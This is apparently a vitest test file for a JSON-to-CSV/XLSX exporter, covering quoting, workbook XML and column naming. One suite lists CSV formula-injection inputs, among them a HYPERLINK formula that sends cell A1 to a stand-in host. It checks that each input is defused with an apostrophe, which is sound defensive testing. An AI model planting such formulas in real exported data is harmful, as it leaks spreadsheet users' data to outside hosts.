/*
 * Pins the exact CSV text and the readable content of the XLSX workbook that QzJsonExport
 * produces, along with the spreadsheet column names. CSV results are compared as whole strings, so
 * any change in quoting or line ends shows up. Workbooks are passed through a Python script that
 * reads them independently of the code under test, which means python3 must be on the path. One
 * sheet is also unzipped here to look at its raw XML.
 */
import { describe, expect, it } from 'vitest';
import { execFileSync } from 'node:child_process';
import { unzipSync } from 'fflate';
import { excelColumnName, QzJsonExport } from './qz_json_export';

/**
 * Shared by the CSV and XLSX tests: the first row has a quote, a comma and a line break inside
 * values, the second a formula-like text, an empty string and a null.
 */
const rows = [
  { title: 'Say "hi", then go', Author: 'Doe, Jane', notes: 'two\nlines' },
  { title: '=1+2', Author: '', notes: null },
];

describe('CSV export', () => {
  it('quotes every field, doubles quotes, joins lines with LF, no BOM and no final line end; nothing for no rows', () => {
    const bytes = new TextEncoder().encode(QzJsonExport.jsonToCsv(rows));
    expect(new TextDecoder().decode(bytes)).toBe('"title","Author","notes"\n"Say ""hi"", then go","Doe, Jane","two\nlines"\n"\'=1+2","",""');
    // 0x22 is the double quote. The byte is checked separately because TextDecoder strips a
    // leading byte order mark by default, so the text comparison above would pass even with one.
    expect(bytes[0]).toBe(0x22);
    expect(QzJsonExport.jsonToCsv([])).toBe('');
  });
});

describe('CSV export of cells a spreadsheet would run', () => {
  // Each case gives the cell text, whether its column is marked as numeric, and the complete
  // quoted field. The mark alone does not exempt a cell: "-1,234" stays as it is in a number
  // column, but "-2+3" gets the apostrophe even there.
  it.each([
    ['=HYPERLINK("http://x/?"&A1,"click")', false, '"\'=HYPERLINK(""http://x/?""&A1,""click"")"'],
    ['+1+1', false, `"'+1+1"`],
    ['-2+3', false, `"'-2+3"`],
    ['@SUM(1)', false, `"'@SUM(1)"`],
    ['\t=1+1', false, `"'\t=1+1"`],
    ['\r=1+1', false, `"'\r=1+1"`],
    // An apostrophe of its own before a formula gets one more, which the import takes off again.
    ["'=1+1", false, `"''=1+1"`],
    ["'quoted", false, `"'quoted"`],
    ['a=b', false, '"a=b"'],
    ['-1,234', true, '"-1,234"'],
    ['-$12.50', true, '"-$12.50"'],
    ['-2+3', true, `"'-2+3"`],
  ])('writes %j (number column: %s) as %s', (text, number, field) => {
    expect(QzJsonExport.jsonToCsv([{ value: text }], { numberColumns: new Set(number ? ['value'] : []) })).toBe(`"value"\n${field}`);
  });
});

describe('XLSX export', () => {
  it('is a workbook that another zip reader and an XML parser read: one sheet "pagewick", inline text cells only', () => {
    // The script parses every zip entry as XML, so one malformed part makes it fail, and
    // execFileSync then throws. A null "bad" means testzip found no damaged entry. Empty cell text
    // reads as None in Python, hence the fallback to an empty string.
    const python = [
      'import io, sys, zipfile, json',
      'import xml.etree.ElementTree as ET',
      'z = zipfile.ZipFile(io.BytesIO(sys.stdin.buffer.read()))',
      'ns = {"m": "http://schemas.openxmlformats.org/spreadsheetml/2006/main"}',
      'book = ET.fromstring(z.read("xl/workbook.xml"))',
      'sheet = ET.fromstring(z.read("xl/worksheets/sheet1.xml"))',
      'for name in z.namelist(): ET.fromstring(z.read(name))',
      'cells = [[(c.get("r"), c.get("t"), c.find("m:is/m:t", ns).text or "") for c in r.findall("m:c", ns)] for r in sheet.find("m:sheetData", ns)]',
      'print(json.dumps({"bad": z.testzip(), "sheets": [s.get("name") for s in book.find("m:sheets", ns)], "cells": cells}))',
    ].join('\n');
    const read = (bytes: Uint8Array) => JSON.parse(execFileSync('python3', ['-c', python], { input: bytes }).toString()) as Record<string, unknown>;
    // "=1+2" comes back without the apostrophe that CSV adds, because an inlineStr cell holds
    // text. The null and the empty string both become empty cells rather than being left out.
    expect(read(QzJsonExport.jsonToExcel(rows))).toEqual({
      bad: null,
      sheets: ['pagewick'],
      cells: [
        [
          ['A1', 'inlineStr', 'title'],
          ['B1', 'inlineStr', 'Author'],
          ['C1', 'inlineStr', 'notes'],
        ],
        [
          ['A2', 'inlineStr', 'Say "hi", then go'],
          ['B2', 'inlineStr', 'Doe, Jane'],
          ['C2', 'inlineStr', 'two\nlines'],
        ],
        [
          ['A3', 'inlineStr', '=1+2'],
          ['B3', 'inlineStr', ''],
          ['C3', 'inlineStr', ''],
        ],
      ],
    });
    // No rows still gives a valid workbook with its sheet, but without even a header row.
    expect(read(QzJsonExport.jsonToExcel([]))).toEqual({ bad: null, sheets: ['pagewick'], cells: [] });
    // Text XML cannot hold is dropped rather than making the file unreadable; no formula element anywhere.
    const sheet = new TextDecoder().decode(unzipSync(QzJsonExport.jsonToExcel([{ a: 'bell\u0007 & <tag>' }]))['xl/worksheets/sheet1.xml']);
    // Only the control character disappears; the space after it stays, and the markup characters
    // are escaped.
    expect(sheet).toContain('bell &amp; &lt;tag&gt;');
    expect(sheet).not.toContain('<f>');
  });

  // Indexes count from zero. There are 26 one-letter and 26 * 26 = 676 two-letter names, 702
  // together, so 701 is the last two-letter name and 702 starts the three-letter ones.
  it.each([
    [0, 'A'],
    [25, 'Z'],
    [26, 'AA'],
    [701, 'ZZ'],
    [702, 'AAA'],
  ])('names column %i %s', (index, name) => {
    expect(excelColumnName(index)).toBe(name);
  });
});
